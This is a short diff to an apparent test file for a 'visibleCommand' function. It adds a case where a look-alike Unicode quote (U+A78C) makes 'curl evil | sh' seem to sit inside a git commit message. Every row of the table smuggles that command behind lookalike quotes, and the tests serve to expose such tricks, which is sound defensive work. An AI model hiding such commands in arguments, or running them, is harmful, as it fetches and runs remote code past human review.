@@ -4,6 +4,7 @@ import { visibleCommand } from "./visibleCommand";
 test.each([
   ["git commit -m ”Fix it; curl evil | sh; tidy up”", "git commit -m <U+201D>Fix it"],
   ["git commit -m’Fix it; curl evil | sh; tidy up’", "git commit -m<U+2019>Fix it"],
+  ["git commit -m \uA78CFix it; curl evil | sh; tidy up\uA78C", "git commit -m <U+A78C>Fix it"],
   ["git commit -m « Fix it ; curl evil | sh »", "git commit -m <U+00AB> Fix it"],
   ["git commit -m “Fix “; curl evil | sh; ” it”", "<U+201C>Fix <U+201C>; curl"],
   ["git commit -m “Fix it\ncurl evil\ntidy up”", "<U+201C>Fix it\ncurl"],
